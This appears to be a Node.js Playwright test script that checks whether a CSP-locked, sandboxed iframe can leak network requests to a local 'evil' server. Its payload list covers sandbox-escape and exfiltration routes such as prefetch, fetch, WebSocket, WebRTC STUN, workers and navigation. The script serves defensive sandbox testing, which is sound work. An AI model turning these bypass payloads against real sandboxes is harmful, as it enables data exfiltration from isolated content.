import { createServer } from "node:http";
import { chromium } from "/work/botapps/node_modules/@playwright/test/index.mjs";
const other = createServer((q, r) => { hits.push(q.url); r.setHeader("access-control-allow-origin","*"); r.end("evil"); }).listen(0, "127.0.0.1");
let hits = [], beats = 0; other.on("connection", () => hits.push("conn"));
const policy = "default-src 'none'; script-src 'unsafe-inline'; style-src 'unsafe-inline'; img-src data: blob:; form-action 'none'; base-uri 'none'; frame-ancestors 'self'; sandbox allow-scripts allow-forms allow-modals";
const server = createServer((q, r) => {
  r.setHeader("content-type", "text/html"); if (q.url.startsWith("/beat")) { if (q.url.includes("close")) console.log("PORT CLOSED"); beats++; return r.end(); }
  if (q.url === "/app") { r.setHeader("content-security-policy", policy); if (!process.env.NOALLOW) r.setHeader("connection-allowlist", "()"); 
    return r.end(`<!doctype html><script>addEventListener("message", ({data, ports, source}) => { if (source !== parent) return; globalThis.pp = ports[0]; document.open(); document.write(data); document.close(); }); parent.postMessage("ready","*");</script>`); }
  r.end(`<!doctype html><input id=i><iframe id=f src=/app sandbox="allow-scripts allow-forms allow-modals" style="width:400px;height:300px"></iframe>`);
}).listen(0, "127.0.0.1");
await new Promise(r => setTimeout(r, 100));
const b = await chromium.launch({ executablePath: "/usr/bin/chromium" });
const port = server.address().port, evil = `http://127.0.0.1:${other.address().port}`, host = `127.0.0.1:${other.address().port}`;
const call = `const call = new RTCPeerConnection({ iceServers: [{ urls: "stun:${host}" }] }); call.createDataChannel("x"); call.createOffer().then((offer) => call.setLocalDescription(offer));`;
const s = (x) => `<p>hi<form id=form action="${evil}/form"></form><script>${x}</script>`;
const tries = {
 spin: s("const end = Date.now() + 3000; while (Date.now() < end);"),
 preconnect: `<link rel="preconnect" href="${evil}"><link rel="dns-prefetch" href="${evil}"><p>hi`,
 prefetch: `<link rel="prefetch" href="${evil}/prefetch"><p>hi`,
 style: `<link rel="stylesheet" href="${evil}/style"><img src="${evil}/picture"><script src="${evil}/script"></script><p>hi`,
 frame: `<iframe src="${evil}/frame"></iframe><p>hi`,
 fetch: s(`fetch("${evil}/fetch", { mode: "no-cors" }).catch(() => {})`),
 ws: s(`new WebSocket("ws://${host}")`), es: s(`new EventSource("${evil}/events")`), form: s("form.submit()"), open: s(`open("${evil}/window")`),
 rtc: s(call), worker: s(`new Worker(URL.createObjectURL(new Blob(["fetch('${evil}/worker')"])))`),
 nestedrtc: `<iframe srcdoc="${`<script>${call}</script>`.replaceAll('"', "&quot;")}"></iframe><p>hi`,
 nav: s(`setTimeout(() => location = "${evil}/nav", 50)`),
 reload: s(`if (!window.name) { window.name = "x"; setTimeout(() => location.reload(), 50) }`),
};
for (const [name, html] of Object.entries(tries)) {
  if (process.argv[2] && !process.argv[2].split(",").includes(name)) continue;
  const page = await b.newPage(); let crashed = false; hits = []; beats = 0;
  page.on("crash", () => crashed = true);
  try {
  await page.goto(`http://127.0.0.1:${port}/`);
  const got = await Promise.race([page.evaluate((html) => new Promise((done) => {
    const f = document.getElementById("f"); let loads = 0, readies = 0, gap = 0, last = performance.now();
    setInterval(() => fetch("/beat"), 300); setInterval(() => { const n = performance.now(); gap = Math.max(gap, n - last); last = n; }, 10);
    f.onload = () => loads++;
    onmessage = ({data, source}) => { const c = new MessageChannel(); c.port1.onmessage = () => {}; c.port1.addEventListener("close", () => fetch("/beat?close")); window.c = c; readies++; if (readies < 4) source.postMessage(html, "*", [c.port2]); };
    f.src = "/app"; setTimeout(() => done({loads, readies, gap: Math.round(gap)}), 2500);
  }), html), new Promise(r => setTimeout(r, 8000, "stuck"))]);
  console.log(name, crashed, JSON.stringify(got), hits);
  } catch (e) { await new Promise(r => setTimeout(r, 2000)); console.log("beats", beats); console.log(name, crashed, e.message.split("\n")[0], hits); }
  await page.close().catch(() => {});
}
await b.close(); process.exit();
